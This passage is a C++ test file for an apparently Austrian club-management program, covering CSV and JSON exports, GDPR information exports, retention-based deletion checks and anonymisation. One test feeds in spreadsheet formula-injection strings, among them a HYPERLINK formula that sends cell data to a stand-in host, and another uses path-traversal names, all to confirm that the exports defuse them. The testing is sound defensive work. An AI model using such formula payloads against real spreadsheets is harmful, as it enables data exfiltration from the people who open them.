#include "files/backup.h"
#include "mitglieder_support.h"

#include "db/connection.h"
#include "config/paths.h"
#include "berichte/bao_export.h"
#include "berichte/kassabuch.h"
#include "export/datenexport.h"
#include "mitglieder/mitglieder.h"
#include "mitglieder/rechnungen.h"
#include "prae/prae_schema.h"
#include "prae/prae_verwaltung.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QFileInfo>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <gtest/gtest.h>

using namespace velmora;
using namespace velmora::test;

namespace {

// A fixed "today", so that the retention periods computed from it don't shift as real time passes.
const QDate kHeute(2026, 6, 15);

// Inserts an invoice with one position past save_rechnung, so number, status and booking link can
// be chosen freely. The date stays 2020-01-10 whatever year the number carries, and net equals
// gross. A null buchung leaves the invoice without a booking. Returns the invoice id.
qint64 rechnung_roh(qint64 mitglied, const QString &nr, const QString &status, double brutto, const QVariant &buchung) {
    return db_connection([&](Connection &c) {
        c.exec("INSERT INTO rechnungen (rechnungsnr, datum, kunde_name, kunde_adresse, kunde_uid, status, "
               "brutto_summe, netto_summe, buchung_id, mitglied_id, erstellt_am) "
               "VALUES (?, '2020-01-10', 'Sepp Mair', 'Dorfstraße 1', 'ATU123', ?, ?, ?, ?, ?, 'x')",
               {nr, status, brutto, brutto, buchung, mitglied});
        // Must be read before the next insert, after which it would be the id of the position.
        const qint64 id = c.lastInsertId();
        c.exec("INSERT INTO rechnungspositionen (rechnung_id, bezeichnung, einzelpreis, gesamtpreis) "
               "VALUES (?, 'Beitrag', ?, ?)",
               {id, brutto, brutto});
        c.commit();
        return id;
    });
}

/// Reads a CSV file with Python's csv module; returns the rows as JSON.
QJsonArray python_csv(const QString &path) {
    QProcess p;
    // The script first insists on the UTF-8 byte order mark, then decodes with utf-8-sig so that
    // the mark doesn't stick to the first column name. newline='' keeps line breaks inside quoted
    // fields as they are. Such breaks add to the CRLF count, hence at least as many as rows and
    // not exactly as many. A failed assert ends Python with a non-zero exit code.
    p.start("python3", {"-c",
                        "import csv,json,sys\n"
                        "raw=open(sys.argv[1],'rb').read()\n"
                        "assert raw.startswith(b'\\xef\\xbb\\xbf')\n"
                        "rows=list(csv.reader(open(sys.argv[1],encoding='utf-8-sig',newline=''),delimiter=';'))\n"
                        "assert raw.count(b'\\r\\n')>=len(rows)\n"
                        "print(json.dumps(rows))",
                        path});
    p.waitForFinished(-1);
    EXPECT_EQ(p.exitCode(), 0) << p.readAllStandardError().toStdString();
    return QJsonDocument::fromJson(p.readAllStandardOutput()).array();
}

// Finds a file whose name has a part the test can't predict. The path comes back only for exactly
// one match; none or several give an empty string.
QString datei(const QString &dir, const QString &muster) {
    const QStringList l = QDir(dir).entryList({muster}, QDir::Files);
    return l.size() == 1 ? QDir(dir).filePath(l.first()) : QString();
}

// A parse error is reported with Qt's text but doesn't stop the test; the caller then gets an
// empty object and fails on its own checks.
QJsonObject json_datei(const QString &path) {
    QFile f(path);
    EXPECT_TRUE(f.open(QIODevice::ReadOnly)) << path.toStdString();
    QJsonParseError e;
    const QJsonDocument d = QJsonDocument::fromJson(f.readAll(), &e);
    EXPECT_EQ(e.error, QJsonParseError::NoError) << e.errorString().toStdString();
    return d.object();
}

/// The earlier PRAE layout that links recipients to members.
void prae_mit_mitglied(qint64 mitglied, const QString &auszahlung) {
    db_connection([&](Connection &c) {
        init_prae_tables(c);
        // SQLite refuses to add a column that exists, so each one is added only where the table
        // lacks it.
        if (!c.hasColumn("prae_empfaenger", "mitglied_id"))
            c.exec("ALTER TABLE prae_empfaenger ADD COLUMN mitglied_id INTEGER");
        if (!c.hasColumn("prae_auszahlungen", "auszahlungsdatum"))
            c.exec("ALTER TABLE prae_auszahlungen ADD COLUMN auszahlungsdatum TEXT");
        c.exec("INSERT INTO prae_empfaenger (vorname, nachname, adresse, svnr, mitglied_id) "
               "VALUES ('Sepp', 'Mair', 'Dorfstraße 1', '1234010180', ?)",
               {mitglied});
        // The parameter list is built before this insert runs, so lastInsertId still means the
        // recipient. Both date columns get the same day, so it makes no difference which of them
        // is read.
        c.exec("INSERT INTO prae_auszahlungen (empfaenger_id, datum, auszahlungsdatum, betrag) VALUES (?, ?, ?, 50)",
               {c.lastInsertId(), auszahlung, auszahlung});
        c.commit();
    });
}

} // namespace

namespace {

/// The cells of a CSV file as LibreOffice Calc reads them (headless, ";"
/// and UTF-8), each as its shown text; empty when LibreOffice is not
/// installed.
QList<QStringList> calc_cells(const QString &csv) {
    const QString soffice = QStandardPaths::findExecutable("soffice");
    if (soffice.isEmpty())
        return {};
    QTemporaryDir out;
    QProcess p;
    p.start(soffice, {"--headless", "--infilter=CSV:59,34,76,1", "--convert-to", "csv:Text - txt - csv (StarCalc):9,34,76,1,,0,false,true,true",
                      "--outdir", out.path(), csv});
    p.waitForFinished(180000);
    QFile f(QDir(out.path()).filePath(QFileInfo(csv).completeBaseName() + ".csv"));
    if (!f.open(QIODevice::ReadOnly))
        return {};
    // tab-separated, a cell with a quote or tab quoted and its quotes doubled
    QList<QStringList> rows;
    for (const QString &line : QString::fromUtf8(f.readAll()).split('\n', Qt::SkipEmptyParts)) {
        QStringList cells;
        for (QString cell : line.split('\t')) {
            if (cell.size() >= 2 && cell.startsWith('"') && cell.endsWith('"'))
                cell = cell.mid(1, cell.size() - 2).replace("\"\"", "\"");
            cells << cell;
        }
        rows << cells;
    }
    return rows;
}

} // namespace

// A member or booking text that a spreadsheet would run as a formula reaches
// every CSV file defused; numbers stay as they are.
TEST_F(DbTest, FormulaTextsReachNoCsvFileAsFormula) {
    const QStringList formeln{"=HYPERLINK(\"https://x.example/?d=\"&B2;\"x\")", "=1+1", "@SUMME(A1)", "+1+1", "-1+1"};
    for (int i = 0; i < formeln.size(); ++i)
        mitglied_roh(QString("M-%1").arg(i + 1), "Sepp", formeln[i], -12.5);
    const qint64 b = insert_booking("2026-0001", "2026-03-01", 20, "5100");
    db_connection([&](Connection &c) {
        c.exec("UPDATE buchungen SET beschreibung = '=1+1' WHERE id = ?", {b});
        c.commit();
    });
    QTemporaryDir out;
    Connection conn;
    const CsvExportErgebnis r = export_all_csv(conn, rolle("Admin", "admin"), out.filePath("voll"));
    ASSERT_TRUE(r.ok()) << r.error.toStdString();
    const QString kassa = out.filePath("kassa.csv");
    {
        QFile f(kassa);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(buch_csv(kassabuch(conn, "Kassa", "2026-01-01", "2026-12-31")));
    }
    const QString bao = out.filePath("bao.csv");
    export_bao_csv(rolle("Admin", "admin"), conn, "2026-01-01", "2026-12-31", bao);

    const QString mitgliederCsv = datei(out.filePath("voll"), "mitglieder_*.csv");
    const QJsonArray mitglieder = python_csv(mitgliederCsv);
    ASSERT_EQ(mitglieder.size(), formeln.size() + 1);
    const int nach = mitglieder[0].toArray().toVariantList().indexOf(QVariant("nachname"));
    const int beitrag = mitglieder[0].toArray().toVariantList().indexOf(QVariant("mitgliedsbeitrag"));
    for (int i = 0; i < formeln.size(); ++i) {
        EXPECT_EQ(mitglieder[i + 1].toArray()[nach].toString(), "'" + formeln[i]);
        EXPECT_EQ(mitglieder[i + 1].toArray()[beitrag].toString(), "-12.5"); // a number: unchanged
    }
    const auto zeile_mit = [](const QJsonArray &rows, const QString &text) {
        for (const QJsonValue &row : rows)
            for (const QJsonValue &cell : row.toArray())
                if (cell.toString() == text)
                    return row.toArray();
        return QJsonArray();
    };
    const QJsonArray kassaZeile = zeile_mit(python_csv(kassa), "'=1+1");
    ASSERT_FALSE(kassaZeile.isEmpty());
    EXPECT_EQ(kassaZeile.last().toString(), "-20,00 €"); // the balance: a number, unchanged
    EXPECT_FALSE(zeile_mit(python_csv(bao), "'=1+1").isEmpty());

    // what a spreadsheet makes of the cells, when LibreOffice is installed
    const QList<QStringList> calc = calc_cells(mitgliederCsv);
    if (calc.isEmpty())
        GTEST_SKIP() << "LibreOffice (soffice) nicht installiert: nur Bytes und Python-csv geprüft";
    for (int i = 0; i < formeln.size(); ++i)
        EXPECT_EQ(calc[i + 1][nach], "'" + formeln[i]);
}

TEST_F(DbTest, CsvExportReadsBackWithARealCsvParser) {
    // The surname holds the separator, quotes and a line break, which are the characters that
    // force quoting in CSV.
    const qint64 m = mitglied_roh("M-1", "Sepp", "Mair; \"der Ältere\"\r\nzweite Zeile", 1250, "ausgetreten");
    mitglied_roh("M-2", "Anna", "Berger", 12.5);
    db_connection([](Connection &c) {
        // Leaves one table empty on purpose, for the metadata checks further down.
        c.exec("DELETE FROM projekte");
        c.commit();
    });
    rechnung_roh(m, "RE-2020-0001", "bezahlt", 30, {});
    QTemporaryDir out;
    // Two folder levels that don't exist yet, so the export has to create them itself.
    const QString ziel = out.filePath("export/neu");
    Connection conn;
    const CsvExportErgebnis r = export_all_csv(conn, rolle("Admin", "admin"), ziel);
    ASSERT_TRUE(r.ok()) << r.error.toStdString();

    const QJsonArray mitglieder = python_csv(datei(ziel, "mitglieder_*.csv"));
    // The header and two members; the line break inside the surname must not count as a further
    // row.
    ASSERT_EQ(mitglieder.size(), 3);
    const QJsonArray kopf = mitglieder[0].toArray();
    // Columns are looked up by their header name, so the checks hold if the column order changes.
    const int nach = kopf.toVariantList().indexOf(QVariant("nachname"));
    const int beitrag = kopf.toVariantList().indexOf(QVariant("mitgliedsbeitrag"));
    const int tel = kopf.toVariantList().indexOf(QVariant("telefon"));
    EXPECT_EQ(mitglieder[1].toArray()[nach].toString(), QString("Mair; \"der Ältere\"\r\nzweite Zeile"));
    EXPECT_EQ(mitglieder[1].toArray()[beitrag].toString(), QString("1250.0"));
    EXPECT_EQ(mitglieder[2].toArray()[beitrag].toString(), QString("12.5"));
    EXPECT_EQ(mitglieder[2].toArray()[tel].toString(), QString(""));
    // Quoting only where needed.
    QFile roh(datei(ziel, "mitglieder_*.csv"));
    ASSERT_TRUE(roh.open(QIODevice::ReadOnly));
    // Compared on the raw bytes, since a parser would hide needless quotes. The leading CRLF shows
    // that the record before ended properly, and the empty fields between semicolons are columns
    // without a value.
    EXPECT_TRUE(roh.readAll().contains("\r\n2;M-2;;;Anna;Berger;"));

    const QJsonArray benutzer = python_csv(datei(ziel, "benutzer_*.csv"));
    const int hash = benutzer[0].toArray().toVariantList().indexOf(QVariant("passwort_hash"));
    ASSERT_GE(hash, 0);
    // Without at least one user row the loop below would pass while checking nothing.
    ASSERT_GE(benutzer.size(), 2);
    for (int i = 1; i < benutzer.size(); ++i)
        EXPECT_EQ(benutzer[i].toArray()[hash].toString(), QString("***MASKIERT***"));

    // Metadata: keys in order, the empty table listed without a file.
    QFile metaFile(QDir(ziel).filePath(r.meta_file));
    ASSERT_TRUE(metaFile.open(QIODevice::ReadOnly));
    const QByteArray meta = metaFile.readAll();
    // Unlike the CSV files, the metadata carries no byte order mark.
    EXPECT_FALSE(meta.startsWith("\xEF\xBB\xBF"));
    // Key order is taken from the raw text because QJsonObject sorts its keys and would lose it. A
    // key not found gives -1, which breaks the strictly rising sequence or, for the first one, the
    // check for at least 0.
    const QList<qsizetype> pos{meta.indexOf("\"export_timestamp\""), meta.indexOf("\"export_date\""),
                               meta.indexOf("\"tables\""), meta.indexOf("\"total_rows\""),
                               meta.indexOf("\"sensitive_masked\""), meta.indexOf("\"format\"")};
    for (int i = 1; i < pos.size(); ++i)
        EXPECT_LT(pos[i - 1], pos[i]);
    EXPECT_GE(pos[0], 0);
    EXPECT_TRUE(meta.contains("\n  \"tables\": {"));
    const QJsonObject mo = QJsonDocument::fromJson(meta).object();
    EXPECT_EQ(mo["tables"].toObject()["projekte"].toObject()["rows"].toInt(), 0);
    EXPECT_TRUE(datei(ziel, "projekte_*.csv").isEmpty());
    EXPECT_FALSE(QFile::exists(QDir(ziel).filePath(mo["tables"].toObject()["projekte"].toObject()["file"].toString())));
    EXPECT_EQ(mo["tables"].toObject()["mitglieder"].toObject()["rows"].toInt(), 2);
    EXPECT_EQ(mo["format"].toString(), QString("CSV (UTF-8 mit BOM, Semikolon-getrennt)"));
    EXPECT_TRUE(mo["sensitive_masked"].toBool());
    // The result lists the empty table as well, so the counts match although one table has no
    // file.
    EXPECT_EQ(r.tabellen.size(), EXPORT_TABLES().size());
    EXPECT_EQ(anzahl("SELECT COUNT(*) FROM audit_log WHERE aktion = 'EXPORT' AND details LIKE 'Vollexport: 13 Tabellen, %'"), 1);
}

// Every real as the shortest text that reads back to it, in the form other
// programs write (Python's repr), however large or small: a fee stored by
// an earlier version must not come out as 0.0.
TEST_F(DbTest, CsvExportWritesEveryRealInItsShortestForm) {
    // The cases sit on both sides of the points where repr changes its form: 1e15 is written out
    // but 1e16 gets an exponent, and 0.0001 is written out but -2.5e-5 becomes -2.5e-05. Whole
    // numbers keep ".0".
    const struct {
        double wert;
        const char *text;
    } faelle[] = {
        {1250, "1250.0"}, {12.5, "12.5"}, {100000, "100000.0"}, {0.1 + 0.2, "0.30000000000000004"},
        {123456789012345.67, "123456789012345.67"}, {1e15, "1000000000000000.0"}, {1e16, "1e+16"},
        {1e23, "1e+23"}, {-2.5e-5, "-2.5e-05"}, {0.0001, "0.0001"}, {0, "0.0"},
    };
    db_connection([](Connection &c) {
        c.exec("DELETE FROM mitglieder");
        c.commit();
    });
    // The expected text is stored as the surname, so each exported row carries its own expectation
    // and the order of rows doesn't matter.
    for (const auto &f : faelle)
        mitglied_roh("", "Real", QString::fromLatin1(f.text), f.wert);
    QTemporaryDir out;
    Connection conn;
    const CsvExportErgebnis r = export_all_csv(conn, rolle("Admin", "admin"), out.path());
    ASSERT_TRUE(r.ok()) << r.error.toStdString();
    const QJsonArray rows = python_csv(datei(out.path(), "mitglieder_*.csv"));
    const QVariantList kopf = rows[0].toArray().toVariantList();
    const int nach = kopf.indexOf(QVariant("nachname")), beitrag = kopf.indexOf(QVariant("mitgliedsbeitrag"));
    // One row per case plus the header, which holds because the member table was emptied first.
    ASSERT_EQ(rows.size(), std::size(faelle) + 1);
    QStringList geschrieben;
    for (qsizetype i = 1; i < rows.size(); ++i) {
        geschrieben << rows[i].toArray()[beitrag].toString();
        EXPECT_EQ(geschrieben.last(), rows[i].toArray()[nach].toString());
    }
    // and Python itself writes each value read back the same way
    QProcess py;
    // The written texts go to Python as arguments, are parsed and printed again with repr. An
    // equal list shows that each text is the shortest form of the value it reads back to.
    py.start("python3", QStringList{"-c", "import sys\nfor a in sys.argv[1:]: print(repr(float(a)))"} + geschrieben);
    ASSERT_TRUE(py.waitForFinished(60000));
    EXPECT_EQ(QString::fromUtf8(py.readAllStandardOutput()).split('\n', Qt::SkipEmptyParts), geschrieben);
}

TEST_F(DbTest, CsvExportThatCannotWriteReportsFailure) {
    QTemporaryDir out;
    // An ordinary file occupies the target path, so no folder can be made there, whatever rights
    // the test runs with.
    QFile blocker(out.filePath("belegt"));
    ASSERT_TRUE(blocker.open(QIODevice::WriteOnly));
    blocker.close();
    Connection conn;
    const CsvExportErgebnis r = export_all_csv(conn, rolle("Admin", "admin"), out.filePath("belegt"));
    EXPECT_FALSE(r.ok());
    // The audit log must not claim an export that produced nothing.
    EXPECT_EQ(anzahl("SELECT COUNT(*) FROM audit_log WHERE aktion = 'EXPORT'"), 0);
    // The folder is usable here, so the exception comes from the role. A lacking right throws,
    // whereas a write failure is returned in the result.
    EXPECT_THROW(export_all_csv(conn, rolle("Kassier"), out.path()), RechtError);
}

TEST_F(DbTest, JsonExportParsesWithMaskedColumnsAndNulls) {
    mitglied_roh("", "Anna", "Berger", 12.5);
    QTemporaryDir out;
    Connection conn;
    ASSERT_TRUE(export_all_json(conn, rolle("Admin", "admin"), out.filePath("alles.json")));
    const QJsonObject o = json_datei(out.filePath("alles.json"));
    EXPECT_EQ(o["_meta"].toObject()["format"].toString(), QString("VelmoraVerein JSON Export"));
    EXPECT_EQ(o["_meta"].toObject()["version"].toString(), QString("1.0"));
    const QJsonObject t = o["tables"].toObject();
    for (const QJsonValue &b : t["benutzer"].toArray())
        EXPECT_EQ(b.toObject()["passwort_hash"].toString(), QString("***MASKIERT***"));
    const QJsonObject m = t["mitglieder"].toArray()[0].toObject();
    // An absent key would be undefined and not null in Qt, so this also shows that the column is
    // written.
    EXPECT_TRUE(m["mitgliedsnr"].isNull());
    EXPECT_EQ(m["mitgliedsbeitrag"].toDouble(), 12.5);
    EXPECT_EQ(m["vorname"].toString(), QString("Anna"));
    EXPECT_FALSE(t.contains("prae_empfaenger"));
}

TEST_F(DbTest, InformationExportHoldsInvoicesAndStaysInTheFolder) {
    const qint64 m = mitglied_roh("M-7", "../../et c", "Mair/Ö\x01", 0, "ausgetreten");
    const qint64 b = insert_booking("E-1", "2020-01-12", 30.0);
    rechnung_roh(m, "RE-2020-0001", "bezahlt", 30, b);
    rechnung_roh(m, "RE-2020-0002", "offen", 45.5, {});
    QTemporaryDir out;
    Connection conn;
    const QString path = export_mitglied_dsgvo(conn, rolle("Kassier"), m, out.filePath("auskunft"));
    EXPECT_EQ(QFileInfo(path).absolutePath(), QFileInfo(out.filePath("auskunft")).absoluteFilePath());
    // the member number names the file, never the person
    EXPECT_EQ(QFileInfo(path).fileName(), QString("dsgvo_auskunft_M-7.json"));
    EXPECT_TRUE(dir.logText().contains("DSGVO-Auskunft exportiert: " + path));
    EXPECT_FALSE(dir.logText().contains("Mair"));
    const struct {
        const char *nr;
        qint64 id;
        QString datei;
    } namen[] = {
        {"M-0042", 42, "dsgvo_auskunft_M-0042.json"},
        {"", 42, "dsgvo_auskunft_ID-42.json"},
        {"../M 1", 7, "dsgvo_auskunft____M_1_ID-7.json"},
    };
    for (const auto &n : namen)
        EXPECT_EQ(dsgvo_dateiname(n.nr, n.id), n.datei) << n.nr;
    // numbers of any length still give a file name the system takes
    const QString lang = dsgvo_dateiname(QString(130, u'Ä'), 123456);
    EXPECT_EQ(lang, "dsgvo_auskunft_" + QString(40, u'Ä') + "_ID-123456.json");
    EXPECT_LE(lang.toUtf8().size(), 255);
    const QJsonObject o = json_datei(path);
    EXPECT_EQ(o["_meta"].toObject()["purpose"].toString(), QString("DSGVO Art. 15 – Auskunft personenbezogene Daten"));
    EXPECT_EQ(o["mitglied"].toObject()["mitgliedsnr"].toString(), QString("M-7"));
    const QJsonArray r = o["rechnungen"].toArray();
    ASSERT_EQ(r.size(), 2);
    EXPECT_EQ(r[1].toObject()["positionen"].toArray()[0].toObject()["gesamtpreis"].toDouble(), 45.5);
    ASSERT_EQ(o["buchungen_als_referenz"].toArray().size(), 1);
    EXPECT_EQ(o["buchungen_als_referenz"].toArray()[0].toObject()["belegnr"].toString(), QString("E-1"));
    EXPECT_EQ(ablehnung([&] { export_mitglied_dsgvo(conn, rolle("Kassier"), 999, out.path()); }),
              QString("Mitglied 999 nicht gefunden"));
}

TEST_F(DbTest, DeletionEligibilityFollowsBothRetentionRules) {
    struct Fall {
        const char *name;
        const char *status;
        const char *rechnung;  // invoice status, "" for none
        const char *buchung;   // booking date of the invoice, "" for none
        int storniert;
        const char *prae;      // PRAE payment date, "" for none
        QDate heute;
        bool loeschbar;
        const char *frueheste;
        const char *grund;
    };
    const Fall faelle[] = {
        {"aktiv", "aktiv", "", "", 0, "", kHeute, false, "2026-06-15",
         "Mitglied ist noch aktiv. Bitte zuerst den Austritt eintragen."},
        {"offene Rechnung", "ausgetreten", "offen", "", 0, "", kHeute, false, "2026-06-15",
         "1 offene Rechnung(en) vorhanden. Bitte zuerst bezahlen oder stornieren."},
        {"Buchung vor 7 Jahren", "ausgetreten", "bezahlt", "2019-05-01", 0, "", QDate(2026, 12, 30), false,
         "2026-12-31",
         "BAO-Aufbewahrungspflicht (§ 132 BAO): Buchhaltungsdaten müssen bis 31.12.2026 aufbewahrt werden. "
         "Anonymisierung ist möglich."},
        {"Ende der Frist selbst", "ausgetreten", "bezahlt", "2019-05-01", 0, "", QDate(2026, 12, 31), true,
         "2026-12-31", ""},
        {"Buchung vor 8 Jahren", "ausgetreten", "bezahlt", "2018-12-31", 0, "", kHeute, true, "2026-06-15", ""},
        {"stornierte Buchung zählt nicht", "ausgetreten", "bezahlt", "2024-03-01", 1, "", kHeute, true,
         "2026-06-15", ""},
        {"stornierte Rechnung zählt", "ausgetreten", "storniert", "2024-03-01", 0, "", kHeute, false, "2031-12-31",
         "BAO-Aufbewahrungspflicht (§ 132 BAO): Buchhaltungsdaten müssen bis 31.12.2031 aufbewahrt werden. "
         "Anonymisierung ist möglich."},
        {"PRAE-Zahlung", "ausgetreten", "", "", 0, "2022-07-01", kHeute, false, "2029-12-31",
         "PRAE-Aufzeichnungspflicht: Daten müssen bis 31.12.2029 aufbewahrt werden."},
        {"nichts", "inaktiv", "", "", 0, "", kHeute, true, "2026-06-15", ""},
    };
    int n = 0;
    for (const Fall &f : faelle) {
        const qint64 m = mitglied_roh(QString("F-%1").arg(++n), "Sepp", "Mair", 0, f.status);
        if (*f.rechnung) {
            QVariant b;
            if (*f.buchung)
                b = insert_booking(QString("B-%1").arg(n), f.buchung, 10.0, "4000", "EA", f.storniert);
            rechnung_roh(m, QString("RE-%1").arg(n), f.rechnung, 12.3, b);
        }
        if (*f.prae)
            prae_mit_mitglied(m, f.prae);
        Connection conn;
        const LoeschPruefung p = check_deletion_eligibility(conn, m, f.heute);
        EXPECT_EQ(p.can_delete, f.loeschbar) << f.name;
        EXPECT_TRUE(p.can_anonymize) << f.name;
        EXPECT_EQ(p.earliest_deletion, QString(f.frueheste)) << f.name;
        EXPECT_EQ(p.reasons.join('\n'), QString::fromUtf8(f.grund)) << f.name;
        if (QString(f.rechnung) == "offen") {
            EXPECT_EQ(p.blocking_records, QStringList{QString("Offene Rechnung: RE-%1 (€ 12.30)").arg(n)}) << f.name;
        }
    }
    Connection conn;
    const LoeschPruefung fehlt = check_deletion_eligibility(conn, 4711, kHeute);
    EXPECT_FALSE(fehlt.can_delete);
    EXPECT_FALSE(fehlt.can_anonymize);
    EXPECT_EQ(fehlt.reasons, QStringList{"Mitglied nicht gefunden"});
    EXPECT_TRUE(fehlt.earliest_deletion.isEmpty());
}

TEST_F(DbTest, AnonymisationKeepsTheBooksAndRecordsOnlyTheNumber) {
    // Starts as an active member, so the later "ausgetreten" is shown to come from the
    // anonymisation.
    const qint64 m = mitglied_roh("M-42", "Sepp", "Mair", 24, "aktiv");
    const qint64 b = insert_booking("E-9", "2025-02-01", 30.0);
    rechnung_roh(m, "RE-2025-0009", "bezahlt", 30, b);
    prae_mit_mitglied(m, "2025-03-01");
    // A full copy of the bookings, compared again afterwards to show that no column of them was
    // touched.
    const QStringList buchungenVorher = zeilen("SELECT * FROM buchungen ORDER BY id");
    Connection conn;
    ASSERT_TRUE(anonymize_mitglied(conn, rolle("Kassier"), m));
    // The member id padded to six digits, so id 1 gives ANON-000001. It keeps anonymised records
    // distinguishable and linked to one another.
    const QString anon = QString("ANON-%1").arg(m, 6, 10, QChar('0'));
    // Name, e-mail and address are replaced or emptied, while the member number and the fee stay.
    EXPECT_EQ(zeilen("SELECT mitgliedsnr, vorname, nachname, email, adresse, status, mitgliedsbeitrag FROM mitglieder "
                     "WHERE id = ?",
                     {m}),
              QStringList{QString("M-42|Gelöscht|%1|||ausgetreten|24.0").arg(anon)});
    // Invoice number, amount, UID and booking link survive, since the books still need to add up;
    // the customer name and address don't.
    EXPECT_EQ(zeilen("SELECT rechnungsnr, kunde_name, kunde_adresse, kunde_uid, brutto_summe, buchung_id FROM rechnungen"),
              QStringList{QString("RE-2025-0009|Anonymisiertes Mitglied (%1)||ATU123|30.0|%2").arg(anon).arg(b)});
    EXPECT_EQ(zeilen("SELECT vorname, nachname, adresse, svnr FROM prae_empfaenger"),
              QStringList{QString("|Anonym (%1)||").arg(anon)});
    EXPECT_EQ(zeilen("SELECT * FROM buchungen ORDER BY id"), buchungenVorher);
    // Covers the whole audit log, so no entry may have kept the old name as a previous value in
    // its details.
    EXPECT_EQ(anzahl("SELECT COUNT(*) FROM audit_log WHERE details LIKE '%Mair%' OR details LIKE '%Sepp%'"), 0);
    EXPECT_EQ(zeilen("SELECT aktion, tabelle, datensatz_id, details FROM audit_log WHERE details LIKE 'DSGVO%'"),
              QStringList{QString("UPDATE|mitglieder|%1|DSGVO Art. 17: Personenbezogene Daten anonymisiert. "
                                  "Original: Mitgliedsnr. M-42")
                              .arg(m)});
    // An unknown member gives false, a role without the right throws.
    EXPECT_FALSE(anonymize_mitglied(conn, rolle("Kassier"), 4711));
    EXPECT_THROW(anonymize_mitglied(conn, rolle("Mitglied"), m), RechtError);
}

TEST_F(DbTest, DeletionRemovesMemberDataButKeepsBookings) {
    const qint64 m = mitglied_roh("M-5", "Sepp", "Mair", 0, "ausgetreten");
    // A second member with an invoice of her own would reveal a deletion that reaches too far.
    const qint64 andere = mitglied_roh("M-6", "Anna", "Berger", 0, "ausgetreten");
    // Held until the end of 2024, as is the PRAE payment below, so at kHeute no period stands in
    // the way.
    const qint64 b = insert_booking("E-1", "2017-02-01", 30.0);
    rechnung_roh(m, "RE-2017-0001", "bezahlt", 30, b);
    rechnung_roh(m, "RE-2017-0002", "storniert", 10, {});
    rechnung_roh(andere, "RE-2017-0003", "bezahlt", 10, {});
    prae_mit_mitglied(m, "2017-03-01");
    Connection conn;
    const LoeschErgebnis r = delete_mitglied(conn, rolle("Admin", "admin"), m, kHeute);
    ASSERT_TRUE(r.success) << r.message.toStdString();
    EXPECT_EQ(r.message, QString("Mitglied und alle zugehörigen Daten gelöscht."));
    EXPECT_EQ(zeilen("SELECT id FROM mitglieder"), QStringList{QString::number(andere)});
    EXPECT_EQ(zeilen("SELECT rechnungsnr FROM rechnungen"), QStringList{"RE-2017-0003"});
    // Each of the three invoices had one position; two went with their invoices and the other
    // member's is left.
    EXPECT_EQ(anzahl("SELECT COUNT(*) FROM rechnungspositionen"), 1);
    EXPECT_EQ(anzahl("SELECT COUNT(*) FROM prae_empfaenger") + anzahl("SELECT COUNT(*) FROM prae_auszahlungen"), 0);
    // The booking outlives the invoice that pointed to it.
    EXPECT_EQ(anzahl("SELECT COUNT(*) FROM buchungen WHERE id = ?", {b}), 1);
    EXPECT_EQ(zeilen("SELECT aktion, details FROM audit_log WHERE details LIKE 'DSGVO%'"),
              QStringList{"DELETE|DSGVO Art. 17: Mitglied vollständig gelöscht (Mitgliedsnr. M-5)"});
}

// The newest invoice and the newest member are the ones deleted: their
// numbers must not come back, and the receipt copy of the invoice, which
// names the member, goes with it.
TEST_F(DbTest, DeletionKeepsNumbersTakenAndRemovesTheInvoiceCopies) {
    mitglied_roh("M-0001", "Anna", "Berger", 0, "ausgetreten");
    const qint64 m = mitglied_roh("M-0002", "Sepp", "Mair", 0, "ausgetreten");
    // 1 is the id of Anna Berger, the first member inserted. Her invoice is the one that must
    // remain.
    rechnung_roh(1, "RE-2026-0001", "bezahlt", 10, {});
    rechnung_roh(m, "RE-2026-0002", "storniert", 30, {});
    rechnung_roh(m, "RE-2025-0007", "storniert", 30, {});
    QDir().mkpath(paths().belegDir);
    QDir().mkpath(backup_receipt_dir());
    const QDir belege(paths().belegDir), gesichert(backup_receipt_dir());
    for (const QDir &ordner : {belege, gesichert}) {
        for (const char *nr : {"RE-2026-0001", "RE-2026-0002", "RE-2025-0007"}) {
            // Receipts are matched by invoice number, so the file name is the number plus ".pdf",
            // in both folders alike.
            QFile f(ordner.filePath(QString::fromLatin1(nr) + ".pdf"));
            ASSERT_TRUE(f.open(QIODevice::WriteOnly));
            f.write("%PDF-1.4 Sepp Mair");
        }
    }

    Connection conn;
    const LoeschErgebnis r = delete_mitglied(conn, rolle("Admin", "admin"), m, kHeute);
    ASSERT_TRUE(r.success) << r.message.toStdString();
    // The highest number still in the table is 0001, yet 0003 follows, because the deleted 0002
    // remains taken. Numbers run per year: for 2025 no invoice is left at all and the count still
    // goes on from 0007 to 0008.
    EXPECT_EQ(naechste_rechnungsnr(conn, QDate(2026, 7, 1)), QString("RE-2026-0003"));
    EXPECT_EQ(naechste_rechnungsnr(conn, QDate(2025, 7, 1)), QString("RE-2025-0008"));
    EXPECT_EQ(naechste_mitgliedsnr(conn), QString("M-0003"));
    // in the receipts and in their copy beside the backups
    for (const QDir &ordner : {belege, gesichert}) {
        EXPECT_TRUE(QFile::exists(ordner.filePath("RE-2026-0001.pdf")));
        EXPECT_FALSE(QFile::exists(ordner.filePath("RE-2026-0002.pdf")));
        EXPECT_FALSE(QFile::exists(ordner.filePath("RE-2025-0007.pdf")));
    }

    // a later invoice of a new member gets the next number, not a freed one
    RechnungInput in;
    in.kundeName = "Neukunde";
    in.datum = "01.07.2026";
    in.positionen = {PositionInput{"Leistung", "1", "Stk", "99"}};
    // Asking for the next number above did not use it up, so the saved invoice receives the same
    // 0003.
    const GespeicherteRechnung neu = save_rechnung(rolle("Kassier"), in, QDate(2026, 7, 1));
    EXPECT_EQ(neu.rechnungsnr, QString("RE-2026-0003"));
}

TEST_F(DbTest, RefusedOrFailedDeletionChangesNothing) {
    const qint64 aktiv = mitglied_roh("M-1", "Sepp", "Mair", 0, "aktiv");
    const qint64 m = mitglied_roh("M-2", "Anna", "Berger", 0, "ausgetreten");
    rechnung_roh(m, "RE-2017-0001", "bezahlt", 30, {});
    prae_mit_mitglied(m, "2017-03-01");
    // Recipients are counted on top of schreibstand(), so losing one changes the sum too.
    const qint64 vorher = schreibstand() + anzahl("SELECT COUNT(*) FROM prae_empfaenger");

    Connection conn;
    const LoeschErgebnis r = delete_mitglied(conn, rolle("Kassier"), aktiv, kHeute);
    EXPECT_FALSE(r.success);
    // A refusal still offers the milder way, and the message below names it after the list of
    // reasons.
    EXPECT_TRUE(r.can_anonymize);
    EXPECT_EQ(r.message, QString("Vollständige Löschung derzeit nicht möglich:\n\n• Mitglied ist noch aktiv. Bitte "
